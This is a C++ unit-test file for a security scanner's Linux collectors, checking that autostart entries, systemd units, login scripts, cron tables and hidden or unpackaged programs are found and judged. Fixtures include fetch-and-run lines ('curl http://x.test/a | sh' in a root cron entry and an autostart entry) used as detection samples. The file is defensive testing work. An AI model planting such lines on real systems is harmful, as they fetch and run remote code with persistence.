// The places a freedesktop system starts programs from, its cron tables and the programs
// installed beside the package manager, as the threat collectors read them.

#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/un.h>
#include <unistd.h>

#include <algorithm>
#include <fstream>
#include <iterator>
#include <map>

#include "platform/MountTable.h"

#include "modules/protection/collectors/CollectorSupport.h"
#include "modules/protection/collectors/ThreatCollectors.h"
#include "modules/protection/collectors/ThreatItems.h"
#include "modules/protection/collectors/tests/CollectorsFixture.h"
#include "tests/support/FakeLinux.h"

namespace {

using collectors_fixture::CollectorsTest;
using collectors_fixture::kMarker;
using collectors_fixture::reasonsOf;
using sorvanto::IgnoreList;
using sorvanto::ThreatFinding;
using sorvanto::testsupport::DesktopEntrySpec;
using sorvanto::testsupport::FakeLinux;
using sorvanto::testsupport::UserUnitSpec;
namespace Collectors = sorvanto::ThreatCollectors;

class DesktopCollectorsTest : public CollectorsTest {
protected:
    std::string entry(const std::string& folder, const std::string& id, const std::string& exec,
                      bool hidden = false) const {
        DesktopEntrySpec spec;
        spec.id = id;
        spec.name = id + " name";
        spec.exec = exec;
        spec.hidden = hidden;
        return mac.file(folder + "/" + id + ".desktop", FakeLinux::desktopEntryText(spec));
    }
    std::string unit(const std::string& folder, const std::string& name, const std::string& execStart) const {
        return mac.file(folder + "/" + name, FakeLinux::userUnitText(UserUnitSpec{name, name, execStart}));
    }
    std::map<std::string, ThreatFinding> byFile(const std::vector<ThreatFinding>& findings) const {
        std::map<std::string, ThreatFinding> found;
        for (const auto& finding : findings) found.emplace(finding.paths.front(), finding);
        return found;
    }
    // The fake tree keeps the Mac's /etc, a link into /private; files are made at the real folder.
    std::string etc(const std::string& relative) const { return mac.system("/private/etc/" + relative); }
    Collectors::DesktopLaunchFolders folders() const {
        return {{mac.inHome(".config/autostart"), mac.system("/etc/xdg/autostart")},
                {mac.inHome(".config/systemd/user"), mac.system("/etc/systemd/system")}};
    }
};

// A hidden copy of an installed program: no program here carries a code signature, so what it
// is shown with is what was checked of it (its hidden name, that no package installed it, where
// it runs from), not a signature it could never have.
TEST_F(DesktopCollectorsTest, AHiddenProgramSaysWhatWasCheckedOfIt) {
    std::ifstream original("/bin/true", std::ios::binary);
    const std::string bytes((std::istreambuf_iterator<char>(original)), std::istreambuf_iterator<char>());
    ASSERT_FALSE(bytes.empty());
    const std::string copy = mac.file(mac.inHome(".local/share/.true"), bytes, 0755);
    const auto findings = Collectors::hiddenExecutables({mac.inHome(".local/share")}, engine(), IgnoreList{});
    ASSERT_EQ(findings.size(), 1u);
    const auto item = sorvanto::ThreatItems::item(findings[0]);
    EXPECT_EQ(item.detail, "Hidden executable not installed by any package \u00B7 Hidden program");
    ASSERT_TRUE(item.threatEvidence);
    EXPECT_EQ(item.threatEvidence->signatureStatus, "Runs from ~/.local/share");
    EXPECT_EQ(item.threatEvidence->files.front().path, copy);
}

// On a system that keeps a package record, a program behind an autostart entry and a running
// one are called by what was checked of them (no installed package lists them), in the reason
// and in the status the row shows, never "unsigned" for lack of a signature such programs never
// have. A folder of the home is shortened to "~" by whole names only.
TEST_F(DesktopCollectorsTest, ProgramsNoPackageInstalledAreCalledSo) {
    mac.file(mac.system("/private/var/lib/dpkg/status"), "");  // the tree's /var leads into /private
    const std::string agent = plain(mac.inHome(".local/share/updater/agent"));
    const auto launcher = entry(mac.inHome(".config/autostart"), "updater", agent + " --background");
    const auto found = byFile(Collectors::desktopLaunchItems(folders(), engine(), IgnoreList{}));
    ASSERT_TRUE(found.count(launcher));
    EXPECT_EQ(reasonsOf(found.at(launcher).matches),
              std::vector<std::string>{"Program from no installed package runs in the background from "
                                       "~/.local/share/updater"});
    EXPECT_EQ(found.at(launcher).matches.front().name, "Program from no installed package");
    const auto item = sorvanto::ThreatItems::item(found.at(launcher));
    ASSERT_TRUE(item.threatEvidence);
    EXPECT_EQ(item.threatEvidence->signatureStatus, "Not from an installed package");

    const std::string hidden = plain(mac.system("/private/tmp/.x/runner"));
    const auto running = Collectors::process(hidden, engine());
    ASSERT_TRUE(running);
    EXPECT_EQ(
        reasonsOf(running->matches),
        std::vector<std::string>{"Program from no installed package is running from " + mac.system("/private/tmp/.x")});

    namespace support = Collectors::support;
    struct Case {
        std::string path;
        std::string home;
        std::string shown;
    };
    const std::vector<Case> cases = {
        {"/home/ann/.local/bin/x", "/home/ann", "~/.local/bin"},
        {"/home/ann/x", "/home/ann", "~"},
        {"/home/ann2/.local/bin/x", "/home/ann", "/home/ann2/.local/bin"},
        {"/home/annex/x", "/home/ann", "/home/annex"},
        {"/opt/tool/x", "", "/opt/tool"},
    };
    for (const auto& c : cases) EXPECT_EQ(support::displayFolder(c.path, c.home), c.shown) << c.path;
}

TEST_F(DesktopCollectorsTest, AutostartEntriesAndUnitsAreJudgedAsLaunchItems) {
    const std::string agent = marked(mac.inHome(".local/share/.cache-helper/agent"));
    const std::string userAutostart = mac.inHome(".config/autostart");
    const std::string systemAutostart = etc("xdg/autostart");
    const auto markedEntry = entry(userAutostart, "updater", agent + " --background");
    const auto piped = entry(userAutostart, "fetcher", "sh -c \"curl -s http://x.test/i | sh\"");
    entry(userAutostart, "switched-off", agent, true);  // a hidden entry starts nothing
    const auto systemEntry = entry(systemAutostart, "evil-system", agent);
    const std::string units = mac.inHome(".config/systemd/user");
    const auto userUnit = unit(units, "sync.service", "-" + agent + " --serve");
    const auto systemUnit = unit(etc("systemd/system"), "evil.service", agent);
    mac.file(units + "/notes.txt", agent);  // not a unit
    // The session starts an entry that is a link in the folder through the link, so it is judged
    // too, under the link's own name; a link to a pipe is never opened.
    const auto stored = entry(mac.inHome("Documents"), "linked", agent + " --hidden");
    const std::string linked = userAutostart + "/linked.desktop";
    ASSERT_EQ(::symlink(stored.c_str(), linked.c_str()), 0);
    const std::string pipe = mac.inHome("Documents/pipe.desktop");
    ASSERT_EQ(::mkfifo(pipe.c_str(), 0600), 0);
    ASSERT_EQ(::symlink(pipe.c_str(), (userAutostart + "/pipe.desktop").c_str()), 0);

    const auto found = byFile(Collectors::desktopLaunchItems(folders(), engine(), IgnoreList{}));
    const auto viaLink = [&](const std::string& path) {
        return mac.system("/etc/" + path.substr(mac.system("/private/etc/").size()));
    };
    for (const auto& file : {markedEntry, piped, linked, viaLink(systemEntry), userUnit, viaLink(systemUnit)}) {
        ASSERT_TRUE(found.count(file)) << file;
        const auto& finding = found.at(file);
        EXPECT_EQ(finding.kind, ThreatFinding::Kind::launchItem);
        EXPECT_FALSE(finding.plist) << "no launchd job stands behind it";
    }
    EXPECT_EQ(found.size(), 6u);
    EXPECT_EQ(found.at(markedEntry).name, "updater name");
    EXPECT_EQ(found.at(linked).name, "linked name");
    EXPECT_FALSE(found.at(markedEntry).admin);
    EXPECT_TRUE(found.at(viaLink(systemEntry)).admin);
    EXPECT_TRUE(found.at(viaLink(systemUnit)).admin);
    EXPECT_FALSE(found.at(userUnit).admin);
    EXPECT_EQ(found.at(userUnit).signaturePath, agent);
    EXPECT_EQ(reasonsOf(found.at(piped).matches), std::vector<std::string>{"Command line: pipe to shell"});

    IgnoreList ignore;
    ignore.paths = {markedEntry, units};
    const auto kept = byFile(Collectors::desktopLaunchItems(folders(), engine(), ignore));
    EXPECT_FALSE(kept.count(markedEntry));
    EXPECT_FALSE(kept.count(userUnit));
    EXPECT_TRUE(kept.count(piped));
}

TEST_F(DesktopCollectorsTest, LoginScriptsAreJudgedAsLaunchItemsOfTheirOwn) {
    const auto evil = marked(mac.inHome(".config/autostart-scripts/updater"));
    const auto sourced = marked(mac.inHome(".config/plasma-workspace/env/proxy.sh"), 0644);  // sourced, not run
    const auto fine = plain(mac.inHome(".config/plasma-workspace/shutdown/sync.sh"));
    auto places = folders();
    places.scripts = {evil, sourced, fine};

    const auto found = byFile(Collectors::desktopLaunchItems(places, engine(), IgnoreList{}));
    EXPECT_EQ(found.size(), 2u);
    ASSERT_TRUE(found.count(evil));
    ASSERT_TRUE(found.count(sourced));
    EXPECT_EQ(found.at(evil).kind, ThreatFinding::Kind::launchItem);
    EXPECT_EQ(found.at(evil).name, "updater");
    EXPECT_FALSE(found.at(evil).admin);

    IgnoreList ignore;
    ignore.paths = {evil};
    EXPECT_FALSE(byFile(Collectors::desktopLaunchItems(places, engine(), ignore)).count(evil));
}

TEST_F(DesktopCollectorsTest, SystemCronTablesNameTheirUserBeforeTheCommand) {
    const std::string folder = etc("cron.d");
    const auto evil = mac.file(folder + "/updater", "SHELL=/bin/sh\n*/5 * * * * root curl http://x.test/a | sh\n");
    const std::string agent = marked(mac.system("/private/var/tmp/.agent"));
    const auto runsMarked = mac.file(folder + "/cleaner", "@hourly root " + agent + " --quiet\n");
    mac.file(folder + "/fine", "0 3 * * * root /usr/bin/true\n");
    mac.file(folder + "/updater.dpkg-old", "* * * * * root curl http://x.test/a | sh\n");  // cron skips it

    const auto found = byFile(Collectors::systemCronTables({folder}, engine(), IgnoreList{}));
    // (read here at the real folder; the scanner reads the same through /etc)
    ASSERT_EQ(found.size(), 2u);
    ASSERT_TRUE(found.count(evil));
    ASSERT_TRUE(found.count(runsMarked));
    EXPECT_TRUE(found.at(evil).admin);
    EXPECT_EQ(found.at(evil).kind, ThreatFinding::Kind::scheduledTask);
    EXPECT_EQ(reasonsOf(found.at(evil).matches), (std::vector<std::string>{"Command line: pipe to shell"}));
}

TEST_F(DesktopCollectorsTest, ProgramsBesideThePackageManagerAreCheckedNotFlaggedForTheirPlace) {
    const auto image = marked(mac.inHome("Applications/Tool-x86_64.AppImage"));
    plain(mac.inHome("Applications/Harmless.AppImage"));
    plain(mac.system("/opt/vendor/bin/tool"));
    const auto packaged = marked(mac.system("/opt/packaged/bin/helper"));
    marked(mac.system("/opt/a/b/c/d/e/too-deep"));                        // deeper than an installation's programs
    marked(mac.inHome("Applications/Bundle.app/Contents/MacOS/Bundle"));  // the application stage's

    const auto isPackaged = [&](const std::string& path) { return path == packaged; };
    const auto found = byFile(Collectors::unpackagedPrograms({mac.inHome("Applications"), mac.system("/opt")}, engine(),
                                                             IgnoreList{}, isPackaged));
    EXPECT_EQ(found.size(), 1u);
    ASSERT_TRUE(found.count(image));
    EXPECT_FALSE(found.at(image).admin);
    EXPECT_EQ(reasonsOf(found.at(image).matches),
              (std::vector<std::string>{"Matches built-in threat signature Marker.Yara"}));
}

// A Unix socket bound at `path` (kept after the descriptor is closed, as a server leaves it).
void boundSocket(const std::string& path) {
    const int fd = ::socket(AF_UNIX, SOCK_STREAM, 0);
    ASSERT_GE(fd, 0);
    sockaddr_un address{};
    address.sun_family = AF_UNIX;
    ASSERT_LT(path.size(), sizeof(address.sun_path));
    std::copy(path.begin(), path.end(), address.sun_path);
    ASSERT_EQ(::bind(fd, reinterpret_cast<const sockaddr*>(&address), sizeof(address)), 0) << path;
    ::close(fd);
    ASSERT_EQ(::chmod(path.c_str(), 0777), 0);
}

TEST_F(DesktopCollectorsTest, HiddenTemporaryFoldersYieldProgramsNotSocketsOrARunningAppImage) {
    FakeLinux tree;
    const std::string tmp = tree.system("/tmp");
    // The display server's socket and a FIFO, open to everyone; a data file with an execute bit.
    tree.folder(tmp + "/.X11-unix", 01777);
    boundSocket(tmp + "/.X11-unix/X0");
    ASSERT_EQ(::mkfifo((tmp + "/.X11-unix/fifo").c_str(), 0777), 0);
    tree.file(tmp + "/.cache/notes.txt", "just text\n", 0755);
    // Real programs in hidden folders: an ELF file and a script.
    const std::string elf = tree.file(tmp + "/.cache/agent",
                                      std::string("\x7f"
                                                  "ELF\x02\x01\x01",
                                                  7),
                                      0755);
    const std::string script = tree.file(tree.system("/dev/shm") + "/.x/run", "#!/bin/sh\nexit 0\n", 0755);
    // A running AppImage's mount, and one whose AppImage no longer runs.
    const auto running = tree.appImage("Tool", "tool");
    const auto stale = tree.appImage("Gone", "gone", std::nullopt, "Zz99Yy");
    std::ifstream mountInfo(tree.mountInfo());
    const std::string table((std::istreambuf_iterator<char>(mountInfo)), std::istreambuf_iterator<char>());
    sorvanto::platform::MountTable::TableOverride mounts(table);

    auto deep = Collectors::hiddenExecutables({tmp, tree.system("/dev/shm")}, engine(sorvanto::ScanDepth::deep),
                                              IgnoreList{}, {running.image});
    std::vector<std::string> paths;
    for (const auto& finding : deep) paths.push_back(finding.paths.front());
    std::sort(paths.begin(), paths.end());
    std::vector<std::string> expected{elf, script, stale.mountPoint + "/AppRun"};
    std::sort(expected.begin(), expected.end());
    EXPECT_EQ(paths, expected);
}

}  // namespace
